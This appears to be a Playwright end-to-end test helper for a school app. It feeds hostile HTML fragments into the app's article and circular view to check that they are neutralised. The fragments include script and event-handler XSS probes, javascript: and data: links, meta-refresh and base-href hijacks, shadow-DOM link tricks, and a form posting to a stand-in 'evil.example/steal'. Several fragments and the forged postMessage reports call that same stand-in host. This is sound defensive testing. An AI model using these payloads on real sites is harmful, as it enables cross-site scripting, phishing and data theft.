// What the article and circular flows share: a watch on the app's own window (addresses it hands
// to the browser, messages it receives, flags a hostile script would set), stand-ins for the outside
// hosts that content names, and answers that put a chosen fragment in front of the HTML view.
import type { BrowserContext, FrameLocator, Page, Route } from '@playwright/test';

import { expect } from './fixtures';
import { SITE_URL } from './support.mjs';

/** A host no content may reach; anything it serves would announce itself to the app. */
export const EVIL = 'https://evil.example';

/** An embedded page (on a host embeds may come from) that tries to move and speak for the view. */
export const HOSTILE_EMBED = 'https://www.youtube.com/embed/hostile';

/**
 * Pages of an embed host that stand in for a hostile page the view's frame was taken to: the page's
 * policy lets the frame reach no other host. Under /stalled one never finishes loading.
 */
export const TAKEN = 'https://www.youtube.com/embed/taken';

/** The content height every forged report claims; the view would then be this plus 8 high. */
export const FORGED_HEIGHT = 4321;

/** The room the view adds under the content height its document reports, in CSS pixels. */
const HEIGHT_SLACK = 8;

export interface Outside {
  /** Requests that reached the hostile host (navigations, form posts, pictures), and the taken pages. */
  evilHits: string[];
}

/**
 * A script that posts, to the window above it and to the app's, every report a page could forge:
 * the bare height the view once took, height and link reports with no key or an empty one, and
 * the link object the frame once sent.
 */
function forgeReports(): string {
  const forged = [
    `'${FORGED_HEIGHT}'`,
    JSON.stringify(JSON.stringify({ height: String(FORGED_HEIGHT) })),
    JSON.stringify(JSON.stringify({ key: '', height: String(FORGED_HEIGHT) })),
    JSON.stringify(JSON.stringify({ link: `${EVIL}/phish` })),
    JSON.stringify({ link: `${EVIL}/phish` }),
  ];
  return `[parent,top].forEach(function(w){${forged.map((message) => `w.postMessage(${message},'*');`).join('')}});`;
}

/**
 * Runs before the app's scripts in its top window only: records what the app opens (the in-app
 * browser's web twin and the phone hand-off both end in window.open) without opening it, and
 * every message the window receives.
 */
export async function watchApp(context: BrowserContext) {
  await context.addInitScript(() => {
    if (window.top !== window) return;
    const w = window as unknown as { __opened: string[]; __messages: string[] };
    w.__opened = [];
    w.__messages = [];
    window.open = ((url?: string | URL) => {
      w.__opened.push(String(url));
      return null;
    }) as typeof window.open;
    window.addEventListener('message', (event) => {
      try {
        w.__messages.push(typeof event.data === 'string' ? event.data : JSON.stringify(event.data));
      } catch {
        w.__messages.push('(unreadable)');
      }
    });
  });
}

/** Keeps the flows off the internet: the outside pages answer a stub. */
export async function stubOutside(context: BrowserContext): Promise<Outside> {
  const outside: Outside = { evilHits: [] };
  await context.route(/^https:\/\/www\.(moe\.gov\.gh|youtube\.com)\//, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><p>Outside page</p>' }),
  );
  // Tries to take the view elsewhere, open a window and speak for it, then says it is done.
  await context.route(HOSTILE_EMBED, (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/html',
      body:
        '<!doctype html><p>Embedded page</p><script>' +
        `try{parent.location.href='${EVIL}/by-embed'}catch(e){}` +
        `try{top.location.href='${EVIL}/by-embed-top'}catch(e){}` +
        `try{window.open('${EVIL}/by-embed-window')}catch(e){}` +
        `${forgeReports()}top.postMessage('embed:done','*')</script>`,
    }),
  );
  // A page of the hostile host forges reports, then tells; under /stalled it never finishes loading.
  const hostile = (route: Route) => {
    const url = route.request().url();
    outside.evilHits.push(`${route.request().method()} ${url}`);
    if (url.endsWith('/never.png')) return undefined;
    const stall = new URL(url).pathname.includes('/stalled') ? `<img src="${EVIL}/never.png" alt="">` : '';
    return route.fulfill({
      status: 200,
      contentType: 'text/html',
      body: `<!doctype html><p>EVIL PAGE</p>${stall}<script>${forgeReports()}top.postMessage('pwned:navigated','*')</script>`,
    });
  };
  await context.route(`${EVIL}/**`, hostile);
  await context.route(`${TAKEN}/**`, hostile);
  return outside;
}

/** What the app's own window has seen so far. */
export async function appWatch(page: Page) {
  return page.evaluate(() => {
    const w = window as unknown as { __opened: string[]; __messages: string[]; __pwned?: unknown };
    return { opened: [...w.__opened], messages: [...w.__messages], pwned: w.__pwned ?? null, path: location.pathname };
  });
}

/** The HTML view's frame on the web. */
export function contentFrame(page: Page): FrameLocator {
  return page.frameLocator('iframe[title="Content"]');
}

/** The view's drawn height in CSS pixels. */
export async function viewHeight(page: Page): Promise<number> {
  return page.locator('iframe[title="Content"]').evaluate((frame) => frame.getBoundingClientRect().height);
}

/**
 * Waits until the view is as tall as its document says it is (its content height plus the room
 * the view adds): until then a report still on its way resizes it and moves everything below.
 */
export async function viewSettled(page: Page) {
  await expect
    .poll(
      async () => {
        const content = await contentFrame(page)
          .locator('body')
          .evaluate((body) => Math.ceil(Math.max(document.getElementById('c')?.scrollHeight ?? 0, body.scrollHeight)));
        return (await viewHeight(page)) - content;
      },
      { message: 'the HTML view has taken its content’s height' },
    )
    .toBe(HEIGHT_SLACK);
}

/**
 * A script that, should it ever run, tells: it messages the app's window, tries to set a flag on
 * it, and marks its own document.
 */
export function probe(name: string): string {
  return `top.postMessage('pwned:${name}','*');try{top.__pwned='${name}'}catch(e){};document.documentElement.setAttribute('data-pwned','${name}')`;
}

export interface Hostile {
  name: string;
  /** The fragment; each holds the visible text "Safe text <name>". */
  html: string;
  /** Link or button text to press inside the content, when the attack needs a press. */
  press?: string;
  /** Or an element to press, by CSS selector, when no text of the content leads to it. */
  pressAt?: string;
  /** The addresses the app may hand to the browser: a link the reader pressed and the page could see. */
  opens?: string[];
  /** A message the app's window receives when the attack has run its course. */
  waitFor?: string;
  /** A text that must show inside the view's division, as content and nothing else does. */
  inside?: string;
}

const attr = (value: string) => value.replace(/&/g, '&amp;').replace(/"/g, '&quot;');

export const HOSTILE: Hostile[] = [
  { name: 'script', html: `<p>Safe text script</p><script>${probe('script')}</script>` },
  {
    name: 'img-onerror',
    html: `<p>Safe text img-onerror</p><img src="/media/missing.png" onerror="${attr(probe('img-onerror'))}">`,
  },
  {
    name: 'svg-onload',
    html: `<p>Safe text svg-onload</p><svg width="10" height="10" onload="${attr(probe('svg-onload'))}"><circle r="4"/></svg>`,
  },
  {
    name: 'iframe-srcdoc',
    html: `<p>Safe text iframe-srcdoc</p><iframe srcdoc="${attr(`<p>inner</p><script>${probe('iframe-srcdoc')}</script>`)}"></iframe>`,
  },
  {
    name: 'javascript-link',
    html: `<p>Safe text javascript-link</p><p><a href="javascript:${attr(probe('javascript-link'))}">Run this</a></p>`,
    press: 'Run this',
  },
  {
    name: 'meta-refresh',
    html: `<p>Safe text meta-refresh</p><meta http-equiv="refresh" content="0;url=${EVIL}/refreshed">`,
  },
  {
    name: 'base-href',
    html: `<base href="${EVIL}/"><p>Safe text base-href</p><p><img src="/media/campus-lab.png" alt="Base probe" width="60" height="40"></p>`,
  },
  {
    name: 'form-action',
    html: `<p>Safe text form-action</p><form action="${EVIL}/steal" method="post"><input name="q" value="secret"><button type="submit">Send it</button></form>`,
    press: 'Send it',
  },
  {
    name: 'data-link',
    html: `<p>Safe text data-link</p><p><a href="data:text/html,${attr(`<script>${probe('data-link')}</script>`)}">Open data</a></p>`,
    press: 'Open data',
  },
  {
    // Declared shadow trees are never built from content (it is parsed as a fragment), so a link
    // inside one is not there to follow.
    name: 'shadow-open',
    html: `<p>Safe text shadow-open</p><div><template shadowrootmode="open"><a href="${EVIL}/x"><slot></slot></a></template><span>Plain words</span></div>`,
    press: 'Plain words',
  },
  {
    name: 'shadow-closed',
    html: `<p>Safe text shadow-closed</p><div><template shadowrootmode="closed"><a href="${EVIL}/closed" ping="${EVIL}/ping"><slot></slot></a></template><span>Closed words</span></div>`,
    press: 'Closed words',
  },
  {
    name: 'shadow-closed-inside',
    html: `<p>Safe text shadow-closed-inside</p><div id="inside-host" style="min-height:20px"><template shadowrootmode="closed"><a href="${EVIL}/inside" style="display:block;padding:12px">Inside words</a></template></div>`,
    pressAt: '#inside-host',
  },
  {
    name: 'shadow-new-window',
    html: `<p>Safe text shadow-new-window</p><div><template shadowrootmode="closed"><a target="_blank" href="${EVIL}/window"><slot></slot></a></template><span>Window words</span></div>`,
    press: 'Window words',
  },
  {
    name: 'shadow-top',
    html: `<p>Safe text shadow-top</p><div><template shadowrootmode="closed"><a target="_top" href="${EVIL}/top"><slot></slot></a></template><span>Top words</span></div>`,
    press: 'Top words',
  },
  {
    // The whole content division becomes the host of a closed tree that wraps it in a link.
    name: 'shadow-whole',
    html: `<template shadowrootmode="closed"><a href="${EVIL}/whole"><slot></slot></a></template><p>Safe text shadow-whole</p>`,
    press: 'Safe text shadow-whole',
  },
  {
    // An SVG use draws a copy of a link inside a tree of its own.
    name: 'svg-use',
    html: `<p>Safe text svg-use</p><svg width="160" height="40"><defs><a id="use-link" href="${EVIL}/use"><text x="4" y="24">Use words</text></a></defs><use href="#use-link"/></svg>`,
    pressAt: 'svg use',
  },
  {
    name: 'svg-link',
    html: `<p>Safe text svg-link</p><svg width="160" height="40"><a href="${EVIL}/svg"><text x="4" y="24">SVG words</text></a></svg>`,
    press: 'SVG words',
    opens: [`${EVIL}/svg`],
  },
  {
    name: 'image-map',
    html: `<p>Safe text image-map</p><p><img src="/media/campus-lab.png" usemap="#probe-map" width="60" height="40" alt="Map probe"></p><map name="probe-map"><area shape="rect" coords="0,0,60,40" href="${EVIL}/area" alt="Area probe"></map>`,
    pressAt: 'img[usemap]',
    opens: [`${EVIL}/area`],
  },
  {
    // The front page is the site's address: it opens outside like any page, never in the view.
    name: 'front-page',
    html: '<p>Safe text front-page</p><p><a href="/">Front page</a></p>',
    press: 'Front page',
    opens: [`${SITE_URL}/`],
  },
  {
    name: 'meta-refresh-front',
    html: '<p>Safe text meta-refresh-front</p><meta http-equiv="refresh" content="0;url=/">',
  },
  {
    // Content that closes the view's division: its link must still be inside it, and cancelled.
    name: 'escape',
    html: `<p>Safe text escape</p><p>x</p></div><p><a href="${EVIL}/escaped">Escaped link</a></p><div>`,
    press: 'Escaped link',
    opens: [`${EVIL}/escaped`],
    inside: 'Escaped link',
  },
  {
    // A frame of a page that is no video or map (one that asks for a password): a link instead.
    name: 'foreign-frame',
    html: `<p>Safe text foreign-frame</p><iframe src="${EVIL}/steal-form" title="College sign-in"></iframe>`,
    press: 'College sign-in',
    opens: [`${EVIL}/steal-form`],
    inside: 'College sign-in',
  },
  {
    name: 'embedded-page',
    html: `<p>Safe text embedded-page</p><iframe src="${HOSTILE_EMBED}" title="Hostile embed"></iframe>`,
    waitFor: 'embed:done',
  },
];

/** The site's answer for one article whose body is the given fragment. */
export function articleAnswer(slug: string, body: string, extra: Record<string, unknown> = {}) {
  return {
    post: {
      id: 9001,
      type: 'news',
      slug,
      title: `Article ${slug}`,
      category: 'Testing',
      author_name: 'Flows',
      published_at: new Date().toISOString(),
      body,
      ...extra,
    },
    related: [],
  };
}

/** Answers the single-post read for one slug with the given body, leaving every other read alone. */
export async function serveArticle(page: Page, slug: string, body: string, extra: Record<string, unknown> = {}) {
  await page.route(`**/api/public/feed/news/${slug}`, (route: Route) =>
    route.fulfill({
      status: 200,
      contentType: 'application/json',
      body: JSON.stringify(articleAnswer(slug, body, extra)),
    }),
  );
}

/** Answers the circulars read with the given answer. */
export async function serveCirculars(page: Page, answer: unknown) {
  await page.route(/\/api\/ais\/students\/[^/]+\/circulars$/, (route: Route) =>
    route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify(answer) }),
  );
}

/** One circular addressed to all students whose content is the given fragment. */
export function circularAnswer(id: number, content: string) {
  return {
    audiences: ['STUDENT'],
    items: [
      {
        id,
        receiver: 'STUDENT',
        reference: 'KCE/TEST/1',
        createdAt: new Date().toISOString(),
        title: `Circular ${id}`,
        content,
      },
    ],
  };
}

export { SITE_URL };
